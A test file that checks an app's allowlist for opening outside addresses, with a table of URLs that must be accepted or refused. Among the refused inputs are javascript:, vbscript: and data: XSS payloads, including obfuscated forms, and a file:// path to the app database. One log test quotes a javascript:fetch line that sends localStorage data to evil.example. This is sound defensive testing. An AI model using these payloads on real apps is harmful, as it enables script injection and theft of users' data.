import { openableAddress, refusalLine } from './openableAddress';

describe('which outside addresses the system may open', () => {
  test.each([
    // [address, opened for a web use, opened for a text link]
    ['https://call.acme.example/rooms/42?x=1#top', true, true],
    ['http://127.0.0.1:8080/apps/call/rooms/a', true, true],
    ['HTTPS://CALL.ACME.EXAMPLE/', true, true],
    ['https://call.acme.example', true, true],
    ['mailto:ana.souza@acme.example?subject=Oi', false, true],
    ['tel:+55 11 99999-9999', false, false],
    ['tel:+55(11)99999-9999', false, true],
    ['javascript:alert(document.domain)', false, false],
    ['JaVaScRiPt:alert(1)', false, false],
    [' javascript:alert(1)', false, false],
    ['java\tscript:alert(1)', false, false],
    ['https://ok.example/\njavascript:alert(1)', false, false],
    ['data:text/html,<script>alert(1)</script>', false, false],
    ['file:///data/data/com.kestrova.mobile/databases/db', false, false],
    ['vbscript:msgbox(1)', false, false],
    ['intent://open#Intent;scheme=evil;end', false, false],
    ['kestrova://chat/1', false, false],
    ['//evil.example/path', false, false],
    ['/apps/call/rooms/a', false, false],
    ['https://', false, false],
    ['https:evil.example', false, false],
    ['mailto:', false, false],
    ['tel:', false, false],
    ['', false, false],
  ])('%j: web %s, text link %s', (address, web, textLink) => {
    expect(openableAddress(address, 'web')).toBe(web ? address : null);
    expect(openableAddress(address, 'textLink')).toBe(textLink ? address : null);
  });

  test.each([[42], [null], [undefined], [{ toString: () => 'https://a.example' }]])(
    'a value that is no text (%p) is refused',
    (value) => {
      expect(openableAddress(value, 'textLink')).toBeNull();
    },
  );

  test("the refusal's log line names the scheme, never the rest of the address", () => {
    expect(refusalLine('javascript:fetch("https://evil.example/?p="+localStorage.passport)')).toBe(
      'An outside address was refused (scheme: javascript)',
    );
    expect(refusalLine(42)).toBe('An outside address was refused (scheme: none)');
  });
});
